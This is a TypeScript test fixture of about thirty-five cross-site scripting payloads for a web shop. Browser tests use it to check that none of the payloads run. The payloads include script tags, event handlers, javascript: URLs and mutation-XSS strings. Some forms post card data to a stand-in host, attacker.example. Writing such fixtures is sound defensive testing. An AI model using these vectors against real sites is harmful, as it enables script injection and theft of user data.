// Hostile service-written HTML, served beside the ordinary catalogue so that
// browser tests can prove that none of it runs in the app.
//
// Every payload that could run sets `window.__xssFired` (or calls `alert`).
// A test opens the fixtures, waits, and expects `window.__xssFired` to be
// undefined and no dialog to have opened. The fixtures are reachable as:
//
//   page.php?page=xss-test          all snippets on one content page
//   page.php?page=xss-test-<id>     one snippet per page (ids below)
//   get_products.php  category "xss-test"   description and product texts
//   get_category_detail.php  category "xss-test"
//   get_product_detail.php   inventory_id "XSS-9001"  description and option fragments

export const HOSTILE_MARKER = '__xssFired';

export interface HostileSnippet {
  readonly id: string;
  readonly html: string;
}

const fire = (id: string): string => `window.${HOSTILE_MARKER}='${id}'`;

export const hostileSnippets: readonly HostileSnippet[] = [
  { id: 'script', html: `<script>${fire('script')}</script>` },
  { id: 'script-src', html: `<script src="data:text/javascript,${encodeURIComponent(fire('script-src'))}"></script>` },
  { id: 'img-onerror', html: `<img src="x" onerror="${fire('img-onerror')}">` },
  { id: 'img-onerror-unquoted', html: `<img src=x onerror=alert(1)>` },
  { id: 'svg-onload', html: `<svg onload="${fire('svg-onload')}"><circle r="4"/></svg>` },
  { id: 'svg-script', html: `<svg><script>${fire('svg-script')}</script></svg>` },
  { id: 'js-link', html: `<a href="javascript:${fire('js-link')}">a javascript: link</a>` },
  { id: 'js-link-entity', html: `<a href="jav&#x09;ascript:${fire('js-link-entity')}">an obfuscated javascript: link</a>` },
  { id: 'js-link-case', html: `<a href="JaVaScRiPt:${fire('js-link-case')}">a mixed-case javascript: link</a>` },
  { id: 'chained-call', html: `<a href="javascript:getPage('about');${fire('chained-call')}">an allowed call with more after it</a>` },
  { id: 'onclick-extra', html: `<a onclick="getPage('about'); ${fire('onclick-extra')}">an allowed call and a statement</a>` },
  { id: 'onclick-expression', html: `<a onclick="getProducts(${fire('onclick-expression')})">an expression as argument</a>` },
  { id: 'onclick-quote-break', html: `<a onclick="getPage('x'+(${fire('onclick-quote-break')})+'')">a quote break in an argument</a>` },
  { id: 'onclick-other-name', html: `<a onclick="alert('xss')">a call of another name</a>` },
  { id: 'onclick-member', html: `<a onclick="window.getPage('about')">a member call</a>` },
  { id: 'onmouseover', html: `<p onmouseover="${fire('onmouseover')}">hover text</p>` },
  { id: 'form', html: `<form action="https://attacker.example/collect" method="post"><input name="card" value="4111"><button type="submit">Submit</button></form>` },
  { id: 'button-formaction', html: `<button formaction="javascript:${fire('button-formaction')}">press</button>` },
  { id: 'input-autofocus', html: `<input autofocus onfocus="${fire('input-autofocus')}">` },
  { id: 'details-ontoggle', html: `<details open ontoggle="${fire('details-ontoggle')}"><summary>details</summary>text</details>` },
  { id: 'iframe', html: `<iframe src="javascript:${fire('iframe')}"></iframe>` },
  { id: 'iframe-srcdoc', html: `<iframe srcdoc="<script>parent.${fire('iframe-srcdoc')}</script>"></iframe>` },
  { id: 'object', html: `<object data="javascript:${fire('object')}"></object>` },
  { id: 'embed', html: `<embed src="javascript:${fire('embed')}">` },
  { id: 'data-link', html: `<a href="data:text/html,<script>${fire('data-link')}</script>">a data: link</a>` },
  { id: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${fire('meta-refresh')}">` },
  { id: 'base', html: `<base href="https://attacker.example/">` },
  { id: 'style-import', html: `<style>@import 'https://attacker.example/x.css'; body{display:none}</style>` },
  { id: 'attribute-break', html: `"><script>${fire('attribute-break')}</script>` },
  { id: 'title-break', html: `<img src="/data/blank.png" alt="quote" title='" onmouseover="${fire('title-break')}'>` },
  { id: 'mxss-math', html: `<math><mtext><table><mglyph><style><img src=x onerror="${fire('mxss-math')}">` },
  { id: 'noscript', html: `<noscript><p title="</noscript><img src=x onerror=${fire('noscript')}>">` },
  { id: 'template', html: `<template><img src=x onerror="${fire('template')}"></template>` },
  { id: 'xlink', html: `<svg><a xlink:href="javascript:${fire('xlink')}"><text x="0" y="12">svg link</text></a></svg>` },
  { id: 'body-onload', html: `<body onload="${fire('body-onload')}">` },
];

/** All snippets, each under a heading, with an ordinary call that must still work. */
export function hostileDocument(): string {
  return (
    `<p>Rendering check: none of the items below may run. ` +
    `<a href="javascript:getPage('about')">This ordinary link opens "About Us"</a>.</p>` +
    hostileSnippets.map((s) => `<h3>${s.id}</h3><div class="fixture">${s.html}</div>`).join('\n')
  );
}

/** Text members (shown as text, never as HTML) that hold markup and quotes. */
export const hostileText = {
  categoryName: `Rendering check <b>"bold"</b> & 'quotes'`,
  productName: `<img src=x onerror="${fire('product-name')}"> Test Blade "quoted" & 'apos'`,
  pageTitle: `<script>${fire('page-title')}</script>Rendering check`,
} as const;

/** Option fragments of the hostile product: the form controls a narrow profile may keep, with hostile extras. */
export const hostileOptions = {
  option1:
    `<label for="xss_surname">Surname</label> <input type="text" id="xss_surname" name="attr[surname]" maxlength="40" ` +
    `onfocus="${fire('option-onfocus')}" autofocus value="&quot; onmouseover=&quot;x">`,
  option2:
    `<label for="xss_size">Size</label> <select id="xss_size" name="attr[size]" onchange="${fire('option-onchange')}">` +
    `<option value="small">Small</option><option value="large &amp; &quot;wide&quot;">Large &amp; "wide"</option></select>`,
  option3: `<form action="https://attacker.example/collect"><input name="attr[inner]" value="nested form"></form>`,
  input1: `<input type="image" src="x" onerror="${fire('option-input-image')}" name="attr[img]">`,
  input2: `<button type="submit" formaction="javascript:${fire('option-formaction')}">Submit</button>`,
  input3: `<input type="hidden" name="inventory_id" value="SW-3001"><input type="hidden" name="qty" value="999">`,
  input4: `<script>${fire('option-script')}</script><a href="javascript:${fire('option-link')}">link</a>`,
} as const;
